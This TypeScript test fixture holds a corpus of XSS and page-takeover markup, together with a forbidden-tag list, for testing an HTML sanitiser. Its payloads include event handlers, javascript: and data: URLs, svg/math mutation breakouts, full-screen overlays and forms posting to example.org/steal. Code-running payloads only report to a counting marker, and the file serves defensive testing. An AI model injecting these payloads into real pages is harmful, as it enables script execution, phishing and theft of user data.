/**
 * Markup an attacker (or a broken back office) could put into a name, a
 * description or a message. Every payload that could run code calls
 * `window.__xss(<its name>)`, so that a page can count what ran; those that
 * try to restyle or take over the page aim at the whole screen. Shared by the
 * sanitiser's tests under jsdom and the journeys that show it on real screens.
 */
export interface Payload {
  /**
   * Labels the row, and is not always the word the payload reports. Code that runs passes its own
   * marker to `window.__xss`: the row 'script src' reports 'script-src', 'div onmouseover' reports
   * 'mouseover', while 'template' happens to report 'template'. So a recorded call has to be
   * traced through the marker inside the markup, not by comparing it with this field. Rows that
   * only restyle the page or lead away from it, such as 'fixed overlay' or 'base', have no marker,
   * and for them the label is the sole identification.
   */
  name: string
  markup: string
}

/**
 * Builds the source text of a call and runs nothing itself: x('b-onclick') gives
 * window.__xss('b-onclick'). The single quotes let it sit inside a double-quoted attribute. Keep
 * spaces, quotes and `>` out of the marker, because several rows use the call in an unquoted
 * attribute, as in onerror=window.__xss('noscript')>, where a space or `>` would cut the handler
 * short. Since the text starts at `window`, the srcdoc row can put `parent.` before it and report
 * to the page that holds the frame.
 */
const x = (name: string) => `window.__xss('${name}')`

/**
 * Pairs of name and markup, grouped by the route they take. The tuple type makes a row with a
 * missing or a third string fail type checking, which a plain array of arrays would let through.
 * Not every row is meant to vanish: 'allowed colours' and the last group hold ordinary formatting,
 * so a test cannot expect empty output throughout. A count of calls says nothing about the style
 * and layout rows, which need a look at the resulting markup or screen. The long rows are
 * generated: 'Фото'.repeat(80) is 320 characters without a space to break at.
 */
const list: [string, string][] = [
  // scripts
  ['script', `<script>${x('script')}</script>Текст`],
  ['script src', `<script src="data:text/javascript,${x('script-src')}"></script>`],
  ['script upper case', `<SCRIPT>${x('script-upper')}</SCRIPT>`],
  ['script split by a null', `<scr\u0000ipt>${x('script-null')}</scr\u0000ipt>`],
  ['script in a comment trick', `<!--<script>-->${x('comment')}<!--</script>-->`],
  ['unclosed script', `<script>${x('script-open')}`],
  ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${x('noscript')}>"></noscript>`],
  ['template', `<template><img src=x onerror=${x('template')}></template>`],
  // event handlers
  ['img onerror', `<img src=x onerror="${x('img-onerror')}">`],
  ['img onload', `<img src="https://localhost/img/logo/101.jpg" onload="${x('img-onload')}">`],
  ['body onload', `<body onload="${x('body-onload')}">`],
  ['div onmouseover', `<div onmouseover="${x('mouseover')}" style="color:red">наведи</div>`],
  ['b onclick', `<b onclick="${x('b-onclick')}">жми</b>`],
  ['a onfocus autofocus', `<a href="https://example.org" onfocus="${x('a-onfocus')}" autofocus tabindex=1>x</a>`],
  ['details ontoggle', `<details open ontoggle="${x('details')}"><summary>s</summary></details>`],
  ['video onerror', `<video><source onerror="${x('video')}"></video>`],
  ['audio onerror', `<audio src=x onerror="${x('audio')}"></audio>`],
  ['marquee onstart', `<marquee onstart="${x('marquee')}">бегущая</marquee>`],
  ['input onfocus autofocus', `<input autofocus onfocus="${x('input-focus')}">`],
  ['select onfocus autofocus', `<select autofocus onfocus="${x('select-focus')}"><option>1</option></select>`],
  ['textarea onfocus autofocus', `<textarea autofocus onfocus="${x('textarea-focus')}"></textarea>`],
  ['button formaction', `<form><button formaction="javascript:${x('formaction')}">Отправить</button></form>`],
  ['handler with entity', `<img src=x o&#110;error="${x('entity-handler')}">`],
  ['handler with newline', `<img src=x\nonerror="${x('newline-handler')}">`],
  // addresses
  ['javascript href', `<a href="javascript:${x('js-href')}">ссылка</a>`],
  ['javascript href with entities', `<a href="jav&#x09;ascript:${x('js-entity')}">ссылка</a>`],
  ['javascript href upper case', `<a href="JaVaScRiPt:${x('js-upper')}">ссылка</a>`],
  ['javascript href padded', `<a href="  javascript:${x('js-padded')}">ссылка</a>`],
  ['vbscript href', `<a href="vbscript:msgbox(1)">ссылка</a>`],
  ['data href', `<a href="data:text/html,<script>${x('data-href')}</script>">ссылка</a>`],
  ['data img', `<img src="data:image/svg+xml,<svg onload=${x('data-img')}>">`],
  ['javascript img', `<img src="javascript:${x('js-img')}">`],
  ['relative link into the app', `<a href="#/logon">к выбору салона</a>`],
  ['link to the app itself', `<a href="/">главная</a>`],
  ['link targeting the top', `<a href="https://example.org/" target="_top">внешняя</a>`],
  ['phone link', `<a href="tel:+74951234567">позвонить</a>`],
  ['srcset', `<img srcset="javascript:${x('srcset')} 1x">`],
  ['xlink href', `<svg><a xlink:href="javascript:${x('xlink')}"><text y="20">x</text></a></svg>`],
  // mutation through svg and math nesting
  ['svg onload', `<svg onload="${x('svg-onload')}"></svg>`],
  ['svg script', `<svg><script>${x('svg-script')}</script></svg>`],
  ['svg style breakout', `<svg></p><style><a id="</style><img src=1 onerror=${x('svg-style')}>">`],
  ['math mglyph style', `<math><mtext><table><mglyph><style><img src=x onerror=${x('mglyph')}>`],
  ['math mi href', `<math><mi xlink:href="javascript:${x('math-href')}">x</mi></math>`],
  ['svg foreignObject', `<svg><foreignObject><img src=x onerror=${x('foreign')}></foreignObject></svg>`],
  ['noembed', `<noembed><img title="</noembed><img src=x onerror=${x('noembed')}>"></noembed>`],
  ['form math', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${x('form-math')}>`],
  ['svg animate', `<svg><animate onbegin="${x('animate')}" attributeName=x dur=1s>`],
  [
    'svg use',
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${x('svg-use')}'/></svg>#x"/></svg>`,
  ],
  // style sheets and inline styles
  ['style hides the page', `<style>body, #q-app { display: none !important }</style>Скидка`],
  ['style in a paragraph', `<p>до<style>.q-page { visibility: hidden }</style>после</p>`],
  ['style with import', `<style>@import 'https://example.org/evil.css';</style>`],
  ['style with expression', `<div style="width: expression(${x('expression')})">x</div>`],
  ['style with url', `<div style="background: url('javascript:${x('style-url')}')">x</div>`],
  ['style background image', `<div style="background-image: url(https://example.org/track.png)">x</div>`],
  ['fixed overlay', `<div style="position: fixed; inset: 0; z-index: 99999; background: red">перекрытие</div>`],
  [
    'invisible link over the screen',
    `<a href="https://example.org/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:9999">x</a>`,
  ],
  ['absolute off the box', `<span style="position:absolute; top:-500px; left:-500px">вне</span>`],
  ['huge text', `<span style="font-size: 400px; line-height: 400px">Гигант</span>`],
  ['negative margin', `<div style="margin-top: -2000px; margin-left: -2000px">сдвиг</div>`],
  ['transform', `<div style="transform: translate(-100vw, -100vh) scale(20)">сдвиг</div>`],
  ['display none on a wrapper', `<div style="display:none">спрятано</div>`],
  ['escaped style', `<div style="pos\\ition: fixed">x</div>`],
  ['commented style', `<div style="color: red; /* */ position: fixed">x</div>`],
  [
    'allowed colours',
    `<span style="color: #c00; background-color: rgb(255, 240, 200); font-weight: bold">Акция</span>`,
  ],
  ['class of the app', `<div class="fixed-full bg-black z-max">накрыло</div>`],
  ['id clobbering', `<img id="q-app"><form id="location"></form><a id="__xss">a</a>`],
  ['huge picture', `<img src="https://localhost/img/logo/101.jpg" width="5000" height="5000">`],
  ['long word', `<b>${'Ы'.repeat(400)}</b>`],
  ['overline bar', `<span style="text-decoration: overline 3000px">Акция</span>`],
  ['thick underline', `<u style="text-decoration-thickness: 3000px; text-underline-offset: -1500px">Скидка</u>`],
  ['long alt text', `<img src="https://localhost/img/none.jpg" alt="${'Ы'.repeat(300)}">`],
  ['long alt text of a broken picture', `<img src=x alt="${'Фото'.repeat(80)}">`],
  // forms, frames, objects
  [
    'form posting outside',
    `<form action="https://example.org/steal" method="post"><input name="phone" value="1"><button>Получить скидку</button></form>`,
  ],
  ['input image', `<input type="image" src="https://example.org/x.png" formaction="https://example.org/steal">`],
  ['iframe', `<iframe src="https://example.org/"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.${x('srcdoc')}</script>"></iframe>`],
  ['object', `<object data="data:text/html,<script>${x('object')}</script>"></object>`],
  ['embed', `<embed src="data:text/html,<script>${x('embed')}</script>">`],
  ['base', `<base href="https://example.org/">Текст`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://example.org/">`],
  ['link stylesheet', `<link rel="stylesheet" href="https://example.org/evil.css">`],
  ['link prefetch', `<link rel="prefetch" href="https://example.org/">`],
  ['frameset', `<frameset><frame src="javascript:${x('frame')}"></frameset>`],
  // formatting that must stay
  ['plain formatting', `<b>Акция</b> <i>до 1 мая</i><br/><u>только</u> <s>1000</s> <strong>800 ₽</strong>`],
  ['lists and headings', `<h3>Прайс</h3><ul><li>Стрижка</li><li>Укладка</li></ul><ol><li>раз</li></ol>`],
  ['paragraphs', `<p>Первый</p><div>Второй <small>мелко</small> H<sub>2</sub>O x<sup>2</sup></div>`],
]

/**
 * Turns each pair into an object once, when the module loads, keeping the order of the table, so
 * ['base', …] becomes { name: 'base', markup: … }. New payloads go into the table above, which is
 * not exported, and show up here by themselves. All importers within one module instance share
 * this array. `readonly` stops them adding or replacing rows at compile time only, and it does not
 * cover the fields of the objects, so a test that needs a changed payload should make a copy.
 */
export const markupCorpus: readonly Payload[] = list.map(([name, markup]) => ({ name, markup }))

/** Tags and attributes that must never come out of the sanitiser. */
export const forbiddenTags = [
  'script',
  'style',
  'form',
  'input',
  'button',
  'select',
  'textarea',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'base',
  'meta',
  'link',
  'svg',
  'math',
  'template',
  'noscript',
  'video',
  'audio',
  'details',
  'marquee',
]
